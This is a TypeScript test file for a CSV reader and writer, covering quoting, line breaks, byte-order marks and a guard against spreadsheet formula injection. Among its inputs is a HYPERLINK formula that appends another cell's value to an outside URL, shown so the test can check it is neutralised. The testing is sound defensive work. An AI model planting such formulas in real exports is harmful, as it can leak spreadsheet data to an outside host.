import { describe, expect, it } from 'vitest';
import { readCsv } from './csv-reader';
import { csvCell, unguardedCell, writeCsv } from './csv-writer';

describe('reading CSV', () => {
  it.each([
    { name: 'plain cells and CR LF', text: 'a,b\r\nc,d', records: [['a', 'b'], ['c', 'd']] },
    { name: 'LF and a lone CR end records too', text: 'a\nb\rc', records: [['a'], ['b'], ['c']] },
    { name: 'a final line break adds no record', text: 'a,b\r\n', records: [['a', 'b']] },
    { name: 'empty cells are kept', text: ',x,\n', records: [['', 'x', '']] },
    { name: 'a quoted comma and doubled quotes', text: '"say ""hi"", then go",2', records: [['say "hi", then go', '2']] },
    { name: 'a quoted line break stays in its cell', text: '"line one\r\nline two",b\nc', records: [['line one\r\nline two', 'b'], ['c']] },
    { name: 'a quote mid-cell starts quoting without being kept', text: 'ab"c,d"e,f', records: [['abc,de', 'f']] },
    { name: 'blank lines are empty records', text: 'a\n\nb', records: [['a'], [''], ['b']] },
    { name: 'nothing at all', text: '', records: [] },
  ])('$name', ({ text, records }) => {
    expect(readCsv(text)).toEqual(records);
  });
});

describe('writing CSV', () => {
  it.each([
    ['plain', 'plain'],
    ['a, b', '"a, b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rin', '"cr\rin"'],
    [null, ''],
    [undefined, ''],
    [8, '8'],
    // Text a spreadsheet would run as a formula is shown as text instead.
    ['=HYPERLINK("https://example.org/?"&B2,"Details")', '"\'=HYPERLINK(""https://example.org/?""&B2,""Details"")"'],
    ['+1 555 0100', '"\'+1 555 0100"'],
    ['-2+3', '"\'-2+3"'],
    ['@SUM(A1)', '"\'@SUM(A1)"'],
    ['\tleading tab', '"\'\tleading tab"'],
    ['\rleading return', '"\'\rleading return"'],
    ["'=already guarded", '"\'\'=already guarded"'],
    ["'tis plain", "'tis plain"],
    ['a=b, c', '"a=b, c"'],
    ['2026-03-02', '2026-03-02'],
    ['8.00', '8.00'],
    [0, '0'],
    [1.5, '1.5'],
  ])('writes %j as %j', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });

  it('reads guarded text back as it was written, and leaves other text alone', () => {
    for (const text of ['=1+1', '+x', '-y', '@z', '\tt', '\rr', "'=q", "''@w", "'tis", 'plain']) {
      const [[cell]] = readCsv(csvCell(text)) as [[string]];
      expect(unguardedCell(cell ?? '')).toBe(text);
    }
  });

  it('starts with a byte-order mark, separates records with CR LF and ends without a break', () => {
    expect(writeCsv([['h1', 'h2'], ['a', 'b']])).toBe('\uFEFFh1,h2\r\na,b');
    expect(writeCsv([['only header']])).toBe('\uFEFFonly header');
  });

  it('round-trips awkward cells through the reader', () => {
    const records = [
      ['Finding', 'Title'],
      ['F-001', 'Cash, receipts "late"'],
      ['F-002', 'multi\r\nline'],
      ['F-003', ''],
    ];
    expect(readCsv(writeCsv(records).replace(/^\uFEFF/, ''))).toEqual(records);
  });
});
